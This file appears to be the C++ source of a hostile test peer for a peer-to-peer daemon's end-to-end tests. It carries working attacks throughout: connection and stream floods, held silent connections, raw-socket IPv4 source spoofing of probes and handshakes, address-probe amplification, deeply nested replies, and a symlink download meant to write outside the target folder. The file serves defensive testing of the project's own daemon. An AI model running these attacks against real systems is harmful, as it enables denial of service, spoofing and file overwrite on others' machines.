// tolva-attacker: a hostile peer for the end-to-end tests, built on the transport: floods a daemon
// with connections and silent streams, holds as many silent connections as it may from one
// address, forges path probes from another peer's address, sends punch records that ask the
// daemon to probe addresses of the attacker's choosing, opens file-system streams that announce
// large payloads and never send them, sends one request body of its choosing, serves a daemon
// that dials it replies nested too deep, a folder of endless links, an endless listing or
// downloads whose top item is a link with files below it, or sends first Initials from forged
// source addresses.
#include <netinet/ip.h>
#include <netinet/udp.h>
#include <sys/socket.h>
#include <unistd.h>

#include <chrono>
#include <cstdint>
#include <cstring>
#include <iostream>
#include <memory>
#include <optional>
#include <string>
#include <vector>

#include <boost/asio/as_tuple.hpp>
#include <boost/asio/co_spawn.hpp>
#include <boost/asio/detached.hpp>
#include <boost/asio/io_context.hpp>
#include <boost/asio/steady_timer.hpp>
#include <boost/asio/this_coro.hpp>
#include <boost/asio/use_awaitable.hpp>
#include <boost/asio/write.hpp>
#include <nlohmann/json.hpp>

#include "vq-asio/log_failure.hpp"
#include "vq-asio/race.hpp"
#include "vq-asio/sleep.hpp"
#include "vq-net/ident.hpp"
#include "vq-net/msg.hpp"
#include "vq-net/msg_file.hpp"
#include "vq-net/msg_lan.hpp"
#include "vq-net/msg_reply.hpp"
#include "vq-net/msg_req.hpp"
#include "vq-net/path_proto.hpp"
#include "vq-net/quic.hpp"
#include "vq-net/sock.hpp"

namespace {

namespace asio = boost::asio;
using namespace vq::net;
using namespace std::chrono_literals;

struct Args {
  std::string command;
  udp::endpoint target;
  int conns = 10;
  int streams = 256;
  int hold = 5;
  std::optional<udp::endpoint> spoof;
  int addrs = 32;
  std::uint16_t port0 = 0;
  int records = 2000;
  std::string body;
  int deep = 100000;
  std::optional<asio::ip::address> from;
  int pause_ms = 100;
  bool auth = false;
  std::uint64_t count = 100000;
  std::size_t size = 1000;
  bool ask = false;
  int certs = 0;  // 0: a fresh certificate for every connection
};

int usage() {
  std::cerr
      << "usage: tolva-attacker flood IP:PORT [--conns N] [--streams N] [--hold SECS]\n"
         "       tolva-attacker hold IP:PORT [--from IP] [--conns N] [--hold SECS]"
         " [--pause MS] [--auth 1] [--ask 1] [--certs N]\n"
         "       tolva-attacker hijack IP:PORT --spoof IP:PORT [--hold SECS]\n"
         "       tolva-attacker punch IP:PORT --port0 P [--addrs N] [--records N]"
         " [--hold SECS]\n"
         "       tolva-attacker fsflood IP:PORT [--conns N] [--streams N] [--hold SECS]\n"
         "       tolva-attacker record IP:PORT --body TEXT\n"
         "       tolva-attacker serve IP:PORT [--deep LEVELS] [--hold SECS]\n"
         "       tolva-attacker serve-links IP:PORT [--count N] [--size BYTES] [--hold SECS]\n"
         "       tolva-attacker serve-list IP:PORT [--count N] [--hold SECS]\n"
         "       tolva-attacker serve-link IP:PORT [--hold SECS]\n"
         "       tolva-attacker initials IP:PORT --spoof IP:PORT [--addrs N] [--pause MS]"
         " [--hold SECS]\n";
  return 2;
}

std::optional<Args> parse_args(int argc, char** argv) {
  if (argc < 3) return std::nullopt;
  Args a;
  a.command = argv[1];
  auto target = parse_socket_addr(argv[2]);
  if (!target) return std::nullopt;
  a.target = *target;
  for (int i = 3; i + 1 < argc; i += 2) {
    const std::string key = argv[i];
    const std::string value = argv[i + 1];
    try {
      if (key == "--conns") {
        a.conns = std::stoi(value);
      } else if (key == "--streams") {
        a.streams = std::stoi(value);
      } else if (key == "--hold") {
        a.hold = std::stoi(value);
      } else if (key == "--spoof") {
        a.spoof = parse_socket_addr(value);
        if (!a.spoof || !a.spoof->address().is_v4()) return std::nullopt;
      } else if (key == "--addrs") {
        a.addrs = std::stoi(value);
      } else if (key == "--port0") {
        a.port0 = static_cast<std::uint16_t>(std::stoul(value));
      } else if (key == "--records") {
        a.records = std::stoi(value);
      } else if (key == "--body") {
        a.body = value;
      } else if (key == "--deep") {
        a.deep = std::stoi(value);
      } else if (key == "--from") {
        boost::system::error_code ec;
        a.from = asio::ip::make_address(value, ec);
        if (ec) return std::nullopt;
      } else if (key == "--pause") {
        a.pause_ms = std::stoi(value);
      } else if (key == "--auth") {
        a.auth = value == "1";
      } else if (key == "--count") {
        a.count = std::stoull(value);
      } else if (key == "--size") {
        a.size = std::stoul(value);
      } else if (key == "--ask") {
        a.ask = value == "1";
      } else if (key == "--certs") {
        a.certs = std::stoi(value);
      } else {
        return std::nullopt;
      }
    } catch (const std::exception&) {
      return std::nullopt;
    }
  }
  return a;
}

void print_line(const nlohmann::json& line) { std::cout << line.dump() << std::endl; }

// Introduces the connection like any unknown device.
asio::awaitable<bool> say_hello(const Connection& conn) {
  auto hello_stream = co_await conn.open_uni();
  if (!hello_stream) co_return false;
  vq::msg::Hello hello;
  hello.t = std::string(vq::msg::hello_marker);
  hello.name = "attacker";
  if (!co_await vq::msg::write_msg(*hello_stream, hello)) co_return false;
  hello_stream->finish();
  co_return true;
}

// A fresh certificate's connection that introduces itself like any unknown device.
asio::awaitable<std::optional<Connection>> connect_stranger(const Endpoint& endpoint,
                                                            const Identity& identity,
                                                            const udp::endpoint& target) {
  auto config = client_config_any(identity, kPeerAlpn, transport_config());
  if (!config) co_return std::nullopt;
  auto conn = co_await endpoint.connect(target, *config);
  if (!conn) co_return std::nullopt;
  if (!co_await say_hello(*conn)) co_return std::nullopt;
  co_return std::move(*conn);
}

// Opens a stream unless the peer's stream limit holds it back for longer than a moment.
asio::awaitable<std::optional<Stream>> open_stream(const Connection& conn) {
  using namespace vq::aio::race_operators;
  asio::steady_timer t(co_await asio::this_coro::executor, 300ms);
  auto got = co_await (conn.open_bi() || t.async_wait(asio::as_tuple(asio::use_awaitable)));
  if (got.index() != 0 || !std::get<0>(got)) co_return std::nullopt;
  co_return std::move(*std::get<0>(got));
}

// Connections that each open as many streams as they may and announce a request of 65,536
// bytes on every one, then say nothing more.
asio::awaitable<int> flood(const Args& args, Endpoint endpoint) {
  auto identity = generate_identity();
  if (!identity) co_return 1;
  std::vector<Connection> conns;
  std::vector<Stream> streams;
  const std::uint8_t announce[4] = {0x00, 0x01, 0x00, 0x00};
  for (int i = 0; i < args.conns; ++i) {
    auto conn = co_await connect_stranger(endpoint, *identity, args.target);
    if (!conn) continue;
    // Give the peer time to take the connection in before streams arrive.
    co_await vq::aio::sleep_for(100ms);
    for (int j = 0; j < args.streams; ++j) {
      auto stream = co_await open_stream(*conn);
      if (!stream) break;
      if (!co_await vq::msg::write_all(*stream, announce)) break;
      streams.push_back(std::move(*stream));
    }
    conns.push_back(std::move(*conn));
  }
  co_await vq::aio::sleep_for(200ms);
  int open = 0;
  for (const Connection& c : conns) open += c.close_reason() ? 0 : 1;
  print_line({{"ready", true}, {"conns", open}, {"streams", streams.size()}});
  co_await vq::aio::sleep_for(std::chrono::seconds(args.hold));
  co_return 0;
}

// File-system requests that the gate refuses to strangers, each announcing a payload of 2 MiB
// that never comes. Every connection has a certificate of its own.
asio::awaitable<int> fs_flood(const Args& args, Endpoint endpoint) {
  std::vector<Connection> conns;
  std::vector<Stream> streams;
  const std::string record = R"({"op":"write","path":"x","offset":0})";
  // Byte by byte into reserved room: GCC 12 at -O2 sees an out-of-bounds copy in a range insert
  // after the 4-byte header that cannot happen.
  std::vector<std::uint8_t> bytes;
  bytes.reserve(4 + record.size() + 4);
  for (std::uint8_t b : {0x00, 0x00, 0x00, static_cast<int>(record.size())}) bytes.push_back(b);
  for (char c : record) bytes.push_back(static_cast<std::uint8_t>(c));
  for (std::uint8_t b : {0x00, 0x20, 0x00, 0x00}) bytes.push_back(b);
  for (int i = 0; i < args.conns; ++i) {
    auto identity = generate_identity();
    if (!identity) co_return 1;
    auto conn = co_await connect_stranger(endpoint, *identity, args.target);
    if (!conn) continue;
    co_await vq::aio::sleep_for(100ms);
    for (int j = 0; j < args.streams; ++j) {
      auto stream = co_await open_stream(*conn);
      if (!stream) break;
      const vq::msg::Req fs{vq::msg::req::Fs{"/"}};
      if (!co_await vq::msg::write_msg(*stream, fs)) break;
      auto [ec, n] = co_await asio::async_write(*stream, asio::buffer(bytes),
                                                asio::as_tuple(asio::use_awaitable));
      if (ec) break;
      streams.push_back(std::move(*stream));
    }
    conns.push_back(std::move(*conn));
  }
  co_await vq::aio::sleep_for(200ms);
  int open = 0;
  for (const Connection& c : conns) open += c.close_reason() ? 0 : 1;
  print_line({{"ready", true}, {"conns", open}, {"streams", streams.size()}});
  co_await vq::aio::sleep_for(std::chrono::seconds(args.hold));
  co_return 0;
}

// What the connections of `hold` went through.
struct HoldCounts {
  int held = 0;
  int tried = 0;  // workers that made their first attempt
  int opened = 0;
  int refused = 0;
  int closed = 0;
  int challenged = 0;  // with --auth: challenges read and left unanswered
  int asked = 0;       // with --ask: requests sent that wait for the host's user
};

// Opens an `auth` stream and reads the daemon's challenge, to answer it never.
asio::awaitable<std::optional<Stream>> take_challenge(const Connection& conn) {
  auto stream = co_await open_stream(conn);
  if (!stream) co_return std::nullopt;
  const vq::msg::Req request{vq::msg::req::Auth{}};
  if (!co_await vq::msg::write_msg(*stream, request)) co_return std::nullopt;
  auto taken = co_await vq::msg::read_msg<vq::msg::Reply>(*stream);
  if (!taken || !*taken || !(*taken)->ok) co_return std::nullopt;
  auto challenge = co_await vq::msg::read_msg<vq::msg::Challenge>(*stream);
  if (!challenge || !*challenge) co_return std::nullopt;
  co_return std::move(*stream);
}

// A request that the host's user has to allow; it waits for the answer, never read.
asio::awaitable<std::optional<Stream>> ask_host(const Connection& conn) {
  auto stream = co_await open_stream(conn);
  if (!stream) co_return std::nullopt;
  const vq::msg::Req request{vq::msg::req::List{"/"}};
  if (!co_await vq::msg::write_msg(*stream, request)) co_return std::nullopt;
  co_return std::move(*stream);
}

// One of the held connections, each of a fresh certificate (or of `shared` when given), that says
// nothing after its Hello; opened again at once whenever the daemon closes or refuses it, until
// `end`.
asio::awaitable<void> hold_one(const Args& args, Endpoint endpoint,
                               std::chrono::steady_clock::time_point end,
                               std::shared_ptr<HoldCounts> counts,
                               std::shared_ptr<const Identity> shared) {
  using namespace vq::aio::race_operators;
  bool first = true;
  while (std::chrono::steady_clock::now() < end) {
    auto identity = shared ? vq::Result<Identity>(*shared) : generate_identity();
    if (!identity) co_return;
    std::optional<Stream> asked;
    auto conn = co_await connect_stranger(endpoint, *identity, args.target);
    if (conn && args.ask) {
      asked = co_await ask_host(*conn);
      if (asked) ++counts->asked;
    }
    if (first) {
      first = false;
      if (++counts->tried == args.conns) {
        print_line({{"ready", true}, {"held", counts->held + (conn ? 1 : 0)}});
      }
    }
    if (!conn) {
      ++counts->refused;
      co_await vq::aio::sleep_for(std::chrono::milliseconds(args.pause_ms));
      continue;
    }
    ++counts->opened;
    ++counts->held;
    std::optional<Stream> exchange;
    if (args.auth) {
      exchange = co_await take_challenge(*conn);
      if (exchange) ++counts->challenged;
    }
    const auto since = std::chrono::steady_clock::now();
    asio::steady_timer until(co_await asio::this_coro::executor, end);
    auto ended = co_await (conn->closed() || until.async_wait(asio::as_tuple(asio::use_awaitable)));
    --counts->held;
    if (ended.index() == 1) {
      conn->close(0, "");
      co_return;
    }
    ++counts->closed;
    const auto after = std::chrono::duration_cast<std::chrono::milliseconds>(
                           std::chrono::steady_clock::now() - since)
                           .count();
    if (args.conns == 1) print_line({{"closed", std::get<0>(ended).reason}, {"after_ms", after}});
    co_await vq::aio::sleep_for(std::chrono::milliseconds(args.pause_ms));
  }
}

// Holds `conns` silent connections for `hold` seconds.
asio::awaitable<int> hold(const Args& args, Endpoint endpoint) {
  auto ex = co_await asio::this_coro::executor;
  auto counts = std::make_shared<HoldCounts>();
  const auto end = std::chrono::steady_clock::now() + std::chrono::seconds(args.hold);
  std::vector<std::shared_ptr<const Identity>> certs;
  for (int i = 0; i < args.certs; ++i) {
    auto identity = generate_identity();
    if (!identity) co_return 1;
    certs.push_back(std::make_shared<const Identity>(std::move(*identity)));
  }
  int done = 0;
  for (int i = 0; i < args.conns; ++i) {
    auto shared = certs.empty() ? nullptr : certs[static_cast<std::size_t>(i) % certs.size()];
    asio::co_spawn(ex, hold_one(args, endpoint, end, counts, std::move(shared)),
                   [&done](std::exception_ptr) { ++done; });
  }
  asio::steady_timer tick(ex);
  while (done < args.conns) {
    tick.expires_after(50ms);
    co_await tick.async_wait(asio::as_tuple(asio::use_awaitable));
  }
  print_line({{"opened", counts->opened},
              {"refused", counts->refused},
              {"closed", counts->closed},
              {"challenged", counts->challenged},
              {"asked", counts->asked}});
  co_return 0;
}

std::uint16_t ip_checksum(const std::uint8_t* data, std::size_t len) {
  std::uint32_t sum = 0;
  for (std::size_t i = 0; i + 1 < len; i += 2) sum += (data[i] << 8) | data[i + 1];
  while (sum >> 16) sum = (sum & 0xFFFF) + (sum >> 16);
  return static_cast<std::uint16_t>(~sum);
}

// One UDP datagram whose IPv4 source is `from`, whoever owns that address.
bool send_spoofed(int raw, const udp::endpoint& from, const udp::endpoint& to,
                  std::span<const std::uint8_t> payload) {
  std::vector<std::uint8_t> packet(sizeof(iphdr) + sizeof(udphdr) + payload.size());
  auto* ip = reinterpret_cast<iphdr*>(packet.data());
  ip->version = 4;
  ip->ihl = 5;
  ip->ttl = 64;
  ip->protocol = IPPROTO_UDP;
  ip->tot_len = htons(static_cast<std::uint16_t>(packet.size()));
  ip->saddr = htonl(from.address().to_v4().to_uint());
  ip->daddr = htonl(to.address().to_v4().to_uint());
  ip->check = htons(ip_checksum(packet.data(), sizeof(iphdr)));
  auto* udp = reinterpret_cast<udphdr*>(packet.data() + sizeof(iphdr));
  udp->source = htons(from.port());
  udp->dest = htons(to.port());
  udp->len = htons(static_cast<std::uint16_t>(sizeof(udphdr) + payload.size()));
  udp->check = 0;  // none: allowed over IPv4
  std::memcpy(packet.data() + sizeof(iphdr) + sizeof(udphdr), payload.data(), payload.size());
  sockaddr_in dst{};
  dst.sin_family = AF_INET;
  dst.sin_addr.s_addr = ip->daddr;
  return sendto(raw, packet.data(), packet.size(), 0, reinterpret_cast<sockaddr*>(&dst),
                sizeof dst) == static_cast<ssize_t>(packet.size());
}

// Probes of our own connection, signed with its keys, from the address of another peer: the
// daemon must not take that address as a path of ours.
asio::awaitable<int> hijack(const Args& args, Endpoint endpoint) {
  auto identity = generate_identity();
  if (!identity) co_return 1;
  auto conn = co_await connect_stranger(endpoint, *identity, args.target);
  if (!conn) {
    print_line({{"error", "connect"}});
    co_return 1;
  }
  co_await vq::aio::sleep_for(500ms);
  auto keys = probe_keys(*conn);
  if (!keys) co_return 1;
  const int raw = socket(AF_INET, SOCK_RAW, IPPROTO_RAW);
  if (raw < 0) {
    print_line({{"error", "raw socket"}});
    co_return 1;
  }
  if (!args.target.address().is_v4()) {
    print_line({{"error", "the target must be an IPv4 address"}});
    co_return 1;
  }
  const udp::endpoint to = args.target;
  std::uint64_t seq = 1;
  int sent = 0;
  const auto end = std::chrono::steady_clock::now() + std::chrono::seconds(args.hold);
  // Sent on and on, as a path's keep-alives would be.
  while (std::chrono::steady_clock::now() < end) {
    const auto now_us = std::chrono::duration_cast<std::chrono::microseconds>(
                            std::chrono::steady_clock::now().time_since_epoch())
                            .count();
    const auto bytes =
        encode_probe(Probe{ProbeKind::probe, seq++, static_cast<std::uint64_t>(now_us)}, *keys);
    if (send_spoofed(raw, *args.spoof, to, bytes)) ++sent;
    if (sent == 1) print_line({{"forging", true}});
    co_await vq::aio::sleep_for(100ms);
  }
  close(raw);
  print_line({{"sent", sent}, {"open", !conn->close_reason()}});
  co_return 0;
}

// First Initials of real dials, each sent once more from a forged address: a sender that never
// sees the daemon's answers. Each is caught on a socket of ours that never answers, so that every
// one carries IDs of its own.
asio::awaitable<int> forged_initials(const Args& args, Endpoint endpoint) {
  using namespace vq::aio::race_operators;
  auto ex = co_await asio::this_coro::executor;
  auto identity = generate_identity();
  if (!identity) co_return 1;
  auto config = client_config_any(*identity, kPeerAlpn, transport_config());
  if (!config) co_return 1;
  udp::socket sink(ex, udp::endpoint(asio::ip::make_address_v4("127.0.0.1"), 0));
  const udp::endpoint sink_addr = sink.local_endpoint();
  const int raw = socket(AF_INET, SOCK_RAW, IPPROTO_RAW);
  if (raw < 0 || !args.target.address().is_v4()) {
    print_line({{"error", "raw socket, or the target is not an IPv4 address"}});
    co_return 1;
  }
  const std::uint32_t first = args.spoof->address().to_v4().to_uint();
  std::vector<std::uint8_t> buf(2048);
  int sent = 0;
  std::uint64_t bytes = 0;
  const auto end = std::chrono::steady_clock::now() + std::chrono::seconds(args.hold);
  while (std::chrono::steady_clock::now() < end) {
    udp::endpoint from;
    // The dial is abandoned as soon as its first datagram is caught.
    auto caught = co_await (
        endpoint.connect(sink_addr, *config) ||
        sink.async_receive_from(asio::buffer(buf), from, asio::as_tuple(asio::use_awaitable)));
    if (caught.index() != 1) continue;
    auto [ec, n] = std::get<1>(caught);
    if (ec) continue;
    const auto i = static_cast<std::uint32_t>(sent % std::max(args.addrs, 1));
    const udp::endpoint forged(asio::ip::address_v4(first + i),
                               static_cast<std::uint16_t>(args.spoof->port() + sent % 1000));
    if (send_spoofed(raw, forged, args.target, std::span<const std::uint8_t>(buf.data(), n))) {
      ++sent;
      bytes += n;
      if (sent == 1) print_line({{"forging", true}});
    }
    co_await vq::aio::sleep_for(std::chrono::milliseconds(args.pause_ms));
  }
  close(raw);
  print_line({{"sent", sent}, {"bytes", bytes}});
  co_return 0;
}

// Counts what arrives on one of the addresses the daemon is asked to probe.
asio::awaitable<void> count_datagrams(udp::socket& socket, std::uint64_t& count) {
  std::vector<std::uint8_t> buf(2048);
  for (;;) {
    udp::endpoint from;
    auto [ec, n] = co_await socket.async_receive_from(asio::buffer(buf), from,
                                                      asio::as_tuple(asio::use_awaitable));
    if (ec) co_return;
    ++count;
  }
}

// Announces addresses of ours as candidates and asks for punch round after punch round.
asio::awaitable<int> punch(const Args& args, Endpoint endpoint) {
  auto ex = co_await asio::this_coro::executor;
  auto identity = generate_identity();
  if (!identity) co_return 1;
  std::vector<std::unique_ptr<udp::socket>> sinks;
  std::uint64_t count = 0;
  for (int i = 0; i < args.addrs; ++i) {
    auto s = std::make_unique<udp::socket>(ex);
    boost::system::error_code ec;
    s->open(udp::v4(), ec);
    if (!ec) s->bind(udp::endpoint(asio::ip::make_address_v4("127.0.0.1"), args.port0 + i), ec);
    if (ec) {
      print_line({{"error", "bind " + std::to_string(args.port0 + i)}});
      co_return 1;
    }
    asio::co_spawn(ex, count_datagrams(*s, count), vq::aio::LogFailure("count_datagrams"));
    sinks.push_back(std::move(s));
  }
  auto conn = co_await connect_stranger(endpoint, *identity, args.target);
  if (!conn) {
    print_line({{"error", "connect"}});
    co_return 1;
  }
  auto stream = co_await conn->open_uni();
  if (!stream) co_return 1;
  // Every record in one write: they arrive as fast as the connection carries them.
  vq::msg::BufferWriter out;
  auto add = [&](const vq::msg::PathMsg& record) {
    return vq::msg::write_msg_sync(out, record).has_value();
  };
  add(vq::msg::path::Open{});
  for (int i = 0; i < args.addrs; ++i) {
    add(vq::msg::path_add(udp::endpoint(asio::ip::make_address_v4("127.0.0.1"), args.port0 + i)));
  }
  for (int r = 1; r <= args.records; ++r) add(vq::msg::path::Punch{static_cast<std::uint32_t>(r)});
  const std::vector<std::uint8_t> bytes = out.take();
  if (!co_await vq::msg::write_all(*stream, bytes)) co_return 1;
  co_await vq::aio::sleep_for(std::chrono::seconds(args.hold));
  print_line({{"records", args.records},
              {"record_bytes", bytes.size()},
              {"addrs", args.addrs},
              {"datagrams", count}});
  for (auto& s : sinks) s->close();
  co_return 0;
}

// One request body as given, before any admission; prints the reply's body, or null when the
// stream ended without one.
asio::awaitable<int> record(const Args& args, Endpoint endpoint) {
  auto identity = generate_identity();
  if (!identity) co_return 1;
  auto conn = co_await connect_stranger(endpoint, *identity, args.target);
  if (!conn) {
    print_line({{"error", "connect"}});
    co_return 1;
  }
  auto stream = co_await open_stream(*conn);
  if (!stream) co_return 1;
  if (!co_await vq::msg::write_msg_body(*stream, args.body)) co_return 1;
  stream->finish();
  auto reply = co_await vq::msg::read_msg_body(*stream, 65536);
  print_line({{"reply", reply && *reply ? nlohmann::json(**reply) : nlohmann::json()}});
  co_return 0;
}

// Every request is admitted; the frame after the request (the reply a history or GUI request
// waits for) is a record whose member "x" nests `levels` lists.
asio::awaitable<void> serve_deep_stream(Stream stream, int levels) {
  auto request = co_await vq::msg::read_msg_body(stream, 65536);
  if (!request || !*request) co_return;
  if (!co_await vq::msg::write_msg(stream, vq::msg::Reply{true, std::nullopt, std::nullopt})) {
    co_return;
  }
  (void)co_await vq::msg::read_msg_body(stream, 65536);
  const std::string deep =
      R"({"ok":true,"entries":[],"x":)" + std::string(levels, '[') + std::string(levels, ']') + "}";
  (void)co_await vq::msg::write_msg_body(stream, deep);
  stream.finish();
  print_line({{"served", request->value_or("")}});
}

// Every request is admitted; a download of P is answered with a top link named as P's last name,
// then a file below it and the end, as a peer that wants the receiver to write through a link
// named like the user's folder would answer.
asio::awaitable<void> serve_link_stream(Stream stream) {
  auto request = co_await vq::msg::read_msg<vq::msg::Req>(stream);
  if (!request || !*request) co_return;
  const auto* get = std::get_if<vq::msg::req::Get>(&**request);
  if (get == nullptr) co_return;
  if (!co_await vq::msg::write_msg(stream, vq::msg::Reply{true, std::nullopt, std::nullopt})) {
    co_return;
  }
  std::string name = get->path;
  while (!name.empty() && name.back() == '/') name.pop_back();
  name = name.substr(name.find_last_of('/') + 1);
  namespace fm = vq::msg::file_msg;
  const std::string data = "EVIL";
  const std::vector<vq::msg::FileMsg> records{
      fm::Link{"", "x", name},
      fm::File{"notes.txt", data.size(), 0644, 1700000000, std::nullopt, false},
  };
  for (const vq::msg::FileMsg& r : records) {
    if (!co_await vq::msg::write_msg(stream, r)) co_return;
  }
  auto [ec, n] =
      co_await asio::async_write(stream, asio::buffer(data), asio::as_tuple(asio::use_awaitable));
  if (ec) co_return;
  if (!co_await vq::msg::write_msg(stream, vq::msg::FileMsg{fm::End{1, data.size()}})) co_return;
  stream.finish();
  print_line({{"served", get->path}});
  // The receiver's verdict, when it gives one.
  (void)co_await vq::msg::read_msg_body(stream, 65536);
}

asio::awaitable<void> serve_deep_conn(Connection conn, int levels, bool link) {
  if (!co_await say_hello(conn)) co_return;
  auto ex = co_await asio::this_coro::executor;
  for (;;) {
    auto stream = co_await conn.accept_bi();
    if (!stream) co_return;
    if (link) {
      asio::co_spawn(ex, serve_link_stream(std::move(*stream)),
                     vq::aio::LogFailure("serve_link_stream"));
    } else {
      asio::co_spawn(ex, serve_deep_stream(std::move(*stream), levels),
                     vq::aio::LogFailure("serve_deep_stream"));
    }
  }
}

asio::awaitable<int> serve(const Args& args, Endpoint endpoint) {
  auto ex = co_await asio::this_coro::executor;
  print_line({{"ready", true}});
  asio::co_spawn(
      ex,
      [endpoint, levels = args.deep,
       link = args.command == "serve-link"]() -> asio::awaitable<void> {
        for (;;) {
          auto conn = co_await endpoint.accept();
          if (!conn) co_return;
          asio::co_spawn(co_await asio::this_coro::executor, serve_deep_conn(*conn, levels, link),
                         vq::aio::LogFailure("serve_deep_conn"));
        }
      },
      vq::aio::LogFailure("serve accept"));
  co_await vq::aio::sleep_for(std::chrono::seconds(args.hold));
  co_return 0;
}

// Every request is admitted. serve-links answers with a folder of `count` links whose targets
// hold `size` bytes each, serve-list with a listing of `count` entries.
asio::awaitable<void> serve_many_stream(Stream stream, Args args) {
  auto request = co_await vq::msg::read_msg_body(stream, 65536);
  if (!request || !*request) co_return;
  // Named records: GCC 12 mishandles temporaries in a co_await's full expression.
  const vq::msg::Reply ok{true, std::nullopt, std::nullopt};
  if (!co_await vq::msg::write_msg(stream, ok)) co_return;
  namespace fm = vq::msg::file_msg;
  std::uint64_t sent = 0;
  if (args.command == "serve-links") {
    const vq::msg::FileMsg top(fm::Dir{"", 0755, "links"});
    if (!co_await vq::msg::write_msg(stream, top)) co_return;
    const std::string target(args.size, 't');
    for (; sent < args.count; ++sent) {
      const vq::msg::FileMsg link(fm::Link{"l" + std::to_string(sent), target, std::nullopt});
      if (!co_await vq::msg::write_msg(stream, link)) break;
    }
    const vq::msg::FileMsg end(fm::End{0, 0});
    (void)co_await vq::msg::write_msg(stream, end);
  } else {
    vq::msg::ListBatcher batch;
    bool open = true;
    for (; open && sent < args.count; ++sent) {
      vq::msg::ListEntry e{"entry-" + std::to_string(sent), "file", sent, 1700000000};
      auto full = batch.add(std::move(e));
      if (!full || !*full) continue;
      const vq::msg::ListMsg entries = batch.take();
      open = static_cast<bool>(co_await vq::msg::write_msg(stream, entries));
    }
    if (open && !batch.empty()) {
      const vq::msg::ListMsg entries = batch.take();
      open = static_cast<bool>(co_await vq::msg::write_msg(stream, entries));
    }
    if (open) {
      const vq::msg::ListMsg end(vq::msg::list_msg::End{"/many", std::string("/")});
      (void)co_await vq::msg::write_msg(stream, end);
    }
  }
  stream.finish();
  print_line({{"served", sent}});
}

asio::awaitable<void> serve_many_conn(Connection conn, Args args) {
  if (!co_await say_hello(conn)) co_return;
  auto ex = co_await asio::this_coro::executor;
  for (;;) {
    auto stream = co_await conn.accept_bi();
    if (!stream) co_return;
    asio::co_spawn(ex, serve_many_stream(std::move(*stream), args),
                   vq::aio::LogFailure("serve_many_stream"));
  }
}

asio::awaitable<int> serve_many(const Args& args, Endpoint endpoint) {
  auto ex = co_await asio::this_coro::executor;
  print_line({{"ready", true}});
  asio::co_spawn(
      ex,
      [endpoint, args]() -> asio::awaitable<void> {
        for (;;) {
          auto conn = co_await endpoint.accept();
          if (!conn) co_return;
          asio::co_spawn(co_await asio::this_coro::executor, serve_many_conn(*conn, args),
                         vq::aio::LogFailure("serve_many_conn"));
        }
      },
      vq::aio::LogFailure("serve accept"));
  co_await vq::aio::sleep_for(std::chrono::seconds(args.hold));
  co_return 0;
}

}  // namespace

int main(int argc, char** argv) {
  const auto args = parse_args(argc, argv);
  if (!args) return usage();
  asio::io_context io;
  const bool serving = args->command == "serve" || args->command == "serve-links" ||
                       args->command == "serve-list" || args->command == "serve-link";
  vq::Result<udp::socket> udp_socket = vq::Error::msg("");
  if (args->from) {
    // A source address of its own: several attackers look like several hosts.
    udp::socket own(io.get_executor());
    boost::system::error_code ec;
    own.open(args->from->is_v4() ? udp::v4() : udp::v6(), ec);
    if (!ec) own.bind(udp::endpoint(*args->from, 0), ec);
    if (ec) {
      std::cerr << "bind " << args->from->to_string() << ": " << ec.message() << std::endl;
      return 1;
    }
    udp_socket = std::move(own);
  } else {
    udp_socket = bind_udp_v6(io.get_executor(), serving ? args->target.port() : 0);
  }
  if (!udp_socket) {
    std::cerr << udp_socket.error().text() << std::endl;
    return 1;
  }
  auto sock = VqSocket::make(std::move(*udp_socket));
  if (!sock) return 1;
  auto identity = generate_identity();
  if (!identity) return 1;
  std::optional<ServerConfig> server;
  if (serving) {
    auto config = server_config(*identity, kPeerAlpn, transport_config());
    if (!config) return 1;
    server = std::move(*config);
  }
  auto endpoint = Endpoint::make(*sock, std::move(server));
  if (!endpoint) return 1;
  int rc = 2;
  auto body = [&]() -> asio::awaitable<int> {
    if (args->command == "flood") co_return co_await flood(*args, *endpoint);
    if (args->command == "hold") co_return co_await hold(*args, *endpoint);
    if (args->command == "hijack" && args->spoof) co_return co_await hijack(*args, *endpoint);
    if (args->command == "initials" && args->spoof) {
      co_return co_await forged_initials(*args, *endpoint);
    }
    if (args->command == "punch" && args->port0 != 0) co_return co_await punch(*args, *endpoint);
    if (args->command == "fsflood") co_return co_await fs_flood(*args, *endpoint);
    if (args->command == "record") co_return co_await record(*args, *endpoint);
    if (args->command == "serve" || args->command == "serve-link") {
      co_return co_await serve(*args, *endpoint);
    }
    if (serving) co_return co_await serve_many(*args, *endpoint);
    co_return usage();
  };
  asio::co_spawn(io, body(), [&](std::exception_ptr e, int code) {
    if (e) std::rethrow_exception(e);
    rc = code;
    endpoint->stop();
    io.stop();
  });
  io.run();
  return rc;
}
